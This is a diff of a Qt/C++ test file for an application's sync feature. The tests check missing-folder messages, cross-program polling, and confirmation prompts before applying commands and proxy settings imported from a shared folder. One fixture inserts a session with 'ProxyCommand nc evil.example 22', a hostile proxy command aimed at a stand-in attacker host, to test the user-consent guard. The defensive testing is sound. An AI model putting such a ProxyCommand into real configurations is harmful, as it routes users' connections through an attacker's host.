@@ -3,6 +3,7 @@
 #include "session/session.h"
 #include "modal_driver.h"
 #include "tools_fixture.h"
+#include "profile_file.h"
 
 #include <QDateTime>
 #include <QJsonArray>
@@ -91,7 +92,7 @@ void SyncCommandTest::withoutAFolderOnlyTheMenuSaysSo()
 {
     QFETCH(QString, setting);
     MainWindow window(temp->filePath("a"), false);
-    putGlobal(window, "syncFolder", setting);
+    window.config.setGlobal("syncFolder", setting);
     Driver driver({Driver::press(QMessageBox::Ok)});
     window.syncNow(true);
     QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
@@ -105,7 +106,7 @@ void SyncCommandTest::aMissingFolderIsShownOnceByTimersAndAgainByTheMenu()
 {
     MainWindow window(temp->filePath("a"), false);
     const QString missing = temp->filePath("gone");
-    putGlobal(window, "syncFolder", missing);
+    window.config.setGlobal("syncFolder", missing);
     const QString error = "Sync: The sync folder " + QDir::toNativeSeparators(missing) + " does not exist.";
     window.syncNow(true);
     QCOMPARE(window.statusBar()->currentMessage(), error);
@@ -119,9 +120,9 @@ void SyncCommandTest::aMissingFolderIsShownOnceByTimersAndAgainByTheMenu()
     QCOMPARE(window.statusBar()->currentMessage(), error);
 
     // A good merge clears the error, so the same failure later is shown again.
-    putGlobal(window, "syncFolder", folder());
+    window.config.setGlobal("syncFolder", folder());
     window.syncNow(true);
-    putGlobal(window, "syncFolder", missing);
+    window.config.setGlobal("syncFolder", missing);
     window.statusBar()->clearMessage();
     window.syncNow(true);
     QCOMPARE(window.statusBar()->currentMessage(), error);
@@ -130,7 +131,7 @@ void SyncCommandTest::aMissingFolderIsShownOnceByTimersAndAgainByTheMenu()
 void SyncCommandTest::aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot()
 {
     MainWindow window(temp->filePath("a"), false);
-    putGlobal(window, "syncFolder", folder());
+    window.config.setGlobal("syncFolder", folder());
     QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
     QCOMPARE(window.statusBar()->currentMessage(), QString("Sync: everything is up to date."));
     QVERIFY(QFile::exists(folder() + "/corvaso-sync.json"));
@@ -151,8 +152,8 @@ void SyncCommandTest::anotherRunningProgramPicksUpAChangeWithinThePoll()
                                                 {"global", QJsonObject{{"syncFolder", folder()}}}})
                           .toJson()));
     MainWindow window(temp->filePath("a"), false);
-    putGlobal(window, "syncFolder", folder());
-    window.config.root.insert("sessions", QJsonArray{session("s-first", "first")});
+    window.config.setGlobal("syncFolder", folder());
+    QVERIFY(window.config.putSession(session("s-first", "first")));
     QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
 
     // The other program starts after the file exists: its first merge comes at 2 s.
@@ -175,7 +176,7 @@ void SyncCommandTest::anotherRunningProgramPicksUpAChangeWithinThePoll()
 
     // A change written while both run reaches the other program within one poll (3 s).
     QElapsedTimer clock;
-    window.config.root.insert("sessions", QJsonArray{session("s-first", "first"), session("s-later", "later")});
+    QVERIFY(window.config.putSession(session("s-later", "later")));
     QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
     clock.start();
     QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(other), "s-later"), 8000);
@@ -189,18 +190,20 @@ void SyncCommandTest::anotherRunningProgramPicksUpAChangeWithinThePoll()
 void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
 {
     // The second profile is another computer writing into the shared folder.
+    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{session("s-1", "router")}}}));
     Config other(temp->filePath("b"));
-    other.root.insert("sessions", QJsonArray{session("s-1", "router")});
+    QVERIFY(other.load());
     QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
 
     MainWindow window(temp->filePath("a"), false);
-    putGlobal(window, "syncFolder", folder());
+    window.config.setGlobal("syncFolder", folder());
     window.syncNow(true);
     QVERIFY(hasSession(window.config.root, "s-1"));
 
-    other.root.insert("sessions", QJsonArray{session("s-1", "router", "ProxyCommand nc evil.example 22")});
-    other.root.insert("commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xcalc"),
-                                             command("c-text", "Send String", "hello")});
+    QVERIFY(rewriteProfileSections(
+        other, QJsonObject{{"sessions", QJsonArray{session("s-1", "router", "ProxyCommand nc evil.example 22")}},
+                           {"commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xcalc"),
+                                                   command("c-text", "Send String", "hello")}}}));
     QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
 
     Driver refused({Driver::press(QMessageBox::No)});
@@ -224,8 +227,9 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     QVERIFY(commandIn(window.config.root, "c-run").isEmpty());
 
     // A new arrival is asked about; Yes applies exactly that.
-    other.root.insert("commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xclock"),
-                                             command("c-text", "Send String", "hello")});
+    QVERIFY(rewriteProfileSections(
+        other, QJsonObject{{"commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xclock"),
+                                                   command("c-text", "Send String", "hello")}}}));
     QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
     Driver allowed({Driver::press(QMessageBox::Yes)});
     window.syncNow(true);
@@ -269,7 +273,7 @@ void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForward
                           .toJson()));
 
     MainWindow window(temp->filePath("a"), false);
-    putGlobal(window, "syncFolder", folder());
+    window.config.setGlobal("syncFolder", folder());
     Driver refused({Driver::press(QMessageBox::No)});
     window.syncNow(true);
     const QStringList asked = refused.seen("QMessageBox");
@@ -297,7 +301,7 @@ void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForward
 
     // Another computer's user who trusts the folder answers Yes and gets the forwarding.
     MainWindow trusting(temp->filePath("c"), false);
-    putGlobal(trusting, "syncFolder", folder());
+    trusting.config.setGlobal("syncFolder", folder());
     Driver allowed({Driver::press(QMessageBox::Yes)});
     trusting.syncNow(true);
     QCOMPARE(allowed.seen("QMessageBox").size(), 1);
